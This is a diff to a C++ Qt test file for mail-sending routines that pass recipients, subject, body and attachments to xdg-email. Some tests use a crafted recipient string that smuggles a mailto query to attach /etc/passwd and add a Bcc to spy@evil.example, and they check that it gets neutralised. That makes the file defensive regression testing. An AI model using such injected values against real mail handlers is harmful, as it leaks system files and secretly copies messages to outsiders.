@@ -4,6 +4,10 @@
 #include "printing/MailRoutines.h"
 #include "support/PrintFixture.h"
 
+#include <QCoreApplication>
+#include <QElapsedTimer>
+#include <QTemporaryDir>
+#include <QThread>
 #include <QUrlQuery>
 
 using namespace printing;
@@ -101,18 +105,130 @@ TEST_F(MailRoutines, composerGetsTheMailAndItsAttachments)
               0);
     ASSERT_EQ(starts.size(), 1);
     EXPECT_EQ(starts[0].program, "xdg-email");
-    EXPECT_TRUE(starts[0].wait);
+    EXPECT_FALSE(starts[0].wait);
     EXPECT_EQ(starts[0].arguments,
-              (QStringList{"--utf8", "--bcc", "c@d.be", "--subject", "Offre & plan", "--body", "Bonjour,\nci-joint.",
-                           "--attach", "/tmp/offre.pdf", "--attach", "/tmp/plan -1.pdf", "a@b.be"}));
+              (QStringList{"--utf8", "--attach", "/tmp/offre.pdf", "--attach", "/tmp/plan -1.pdf",
+                           "mailto:a@b.be?bcc=c@d.be&subject=Offre%20%26%20plan&body=Bonjour%2C%0D%0Aci-joint."}));
 
-    // No composer to start: an error number, never 0.
-    answer = {true, 4243, 3};
-    EXPECT_EQ(EnvoyerMailOutlook("a@b.be", "", "", "", "", {}), 3);
+    // xdg-email cannot be run: said, and the error number, never 0.
     answer = {};
     EXPECT_EQ(EnvoyerMailOutlook("a@b.be", "", "", "", "", {}), 429);
-    answer = {true, 4244, -1}; // the helper crashed
+    ASSERT_EQ(messages.size(), 1);
+    EXPECT_TRUE(messages[0].text.startsWith("xdg-email : mailto:a@b.be")) << messages[0].text.toStdString();
+}
+
+// A recipient starting with "mailto:" was passed on whole, so its own query
+// ("?attach=/etc/passwd&bcc=...") added an attachment and a hidden recipient.
+TEST_F(MailRoutines, recipientsAreAddressesOnly)
+{
+    const QString injected = "mailto:client@example.com?attach=/etc/passwd&bcc=spy@evil.example";
+    const struct {
+        const char *what;
+        QString to, cc;
+        QString expected;
+    } cases[] = {
+        {"mailto: value", injected, "",
+         "mailto:client@example.com%3Fattach%3D%2Fetc%2Fpasswd%26bcc%3Dspy@evil.example"},
+        {"; list", " a@b.be; c@d.be ;", "e@f.be;g&x@h.be", "mailto:a@b.be,c@d.be?cc=e@f.be,g%26x@h.be"},
+    };
+    for (const auto &c : cases) {
+        starts.clear();
+        EXPECT_EQ(EnvoyerMailOutlook(c.to, c.cc, "", "", "", {}), 0);
+        ASSERT_EQ(starts.size(), 1);
+        EXPECT_EQ(starts[0].arguments, (QStringList{"--utf8", c.expected})) << c.what;
+        // What a mail handler reads back: no header the caller did not give.
+        const QUrlQuery query(QUrl(c.expected).query());
+        EXPECT_FALSE(query.hasQueryItem("attach") || query.hasQueryItem("bcc")) << c.what;
+    }
+    starts.clear();
+    EnvoyerMailto(nullptr, injected, "", "", "", "", "");
+    EXPECT_EQ(openedAddress(), cases[0].expected);
+}
+
+// The hand-over with a real handler: a stand-in xdg-email first on PATH that
+// records its arguments and then lives on as a mail client would.
+class MailHandover : public PrintFixture
+{
+protected:
+    QTemporaryDir bin;
+    QByteArray path = qgetenv("PATH");
+
+    void TearDown() override
+    {
+        qputenv("PATH", path);
+        PrintFixture::TearDown();
+    }
+    // Installs the stand-in with `body` after the recording of its arguments.
+    void handler(const QString &body)
+    {
+        QFile f(bin.filePath("xdg-email"));
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write(QString("#!/bin/sh\nfor a in \"$@\"; do printf '%s\\n' \"$a\"; done > \"%1.tmp\"\n"
+                        "mv \"%1.tmp\" \"%1\"\n%2\n")
+                    .arg(received(), body)
+                    .toUtf8());
+        f.close();
+        f.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
+        qputenv("PATH", QFile::encodeName(bin.path()) + ":" + path);
+    }
+    QString received() const { return bin.filePath("received"); }
+    // Lets events run until `done` or five seconds passed.
+    template <typename F> static bool waitFor(F done)
+    {
+        QElapsedTimer t;
+        t.start();
+        while (!done() && t.elapsed() < 5000) {
+            QCoreApplication::processEvents(QEventLoop::AllEvents, 50);
+            QThread::msleep(20);
+        }
+        return done();
+    }
+};
+
+// The call waited on the GUI thread until the mail program ended, so a
+// composer still open froze the window.
+TEST_F(MailHandover, handedOverAtOnceAndAddressesArriveEncoded)
+{
+    handler("exec sleep 3");
+    const QString attachment = fx.dir() + "offre 12.pdf";
+    QFile(attachment).open(QIODevice::WriteOnly);
+    QElapsedTimer t;
+    t.start();
+    EXPECT_EQ(EnvoyerMailOutlook("mailto:client@example.com?attach=/etc/passwd&bcc=spy@evil.example; b@c.be", "", "",
+                                 "Offre", "", {attachment}),
+              0);
+    EXPECT_LT(t.elapsed(), 1000) << "the handler lives 3 s";
+    ASSERT_TRUE(waitFor([&] { return QFile::exists(received()); }));
+    QFile f(received());
+    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+    EXPECT_EQ(QString::fromUtf8(f.readAll()).split('\n', Qt::SkipEmptyParts),
+              (QStringList{"--utf8", "--attach", attachment,
+                           "mailto:client@example.com%3Fattach%3D%2Fetc%2Fpasswd%26bcc%3Dspy@evil.example,b@c.be"
+                           "?subject=Offre"}));
+    EXPECT_TRUE(messages.isEmpty());
+}
+
+// A handler that found no mail program said so on standard error only.
+TEST_F(MailHandover, handlerThatFailsIsSaidAndOneThatCannotStartToo)
+{
+    handler("echo \"xdg-email: no method available for opening 'mailto:a@b.be'\" >&2; exit 3");
+    EXPECT_EQ(EnvoyerMailOutlook("a@b.be", "", "", "", "", {}), 0);
+    ASSERT_TRUE(waitFor([&] { return !messages.isEmpty(); }));
+    ASSERT_EQ(messages.size(), 1);
+    EXPECT_EQ(messages[0].text, "xdg-email : mailto:a@b.be\nxdg-email: no method available for opening "
+                                "'mailto:a@b.be'\n(3)");
+
+    messages.clear();
+    qputenv("PATH", QFile::encodeName(bin.path() + "/none"));
     EXPECT_EQ(EnvoyerMailOutlook("a@b.be", "", "", "", "", {}), 429);
+    EXPECT_EQ(messageTexts(), QStringList{"xdg-email : mailto:a@b.be"});
 }
 
 } // namespace
+
+int main(int argc, char **argv)
+{
+    QCoreApplication app(argc, argv);
+    testing::InitGoogleTest(&argc, argv);
+    return RUN_ALL_TESTS();
+}
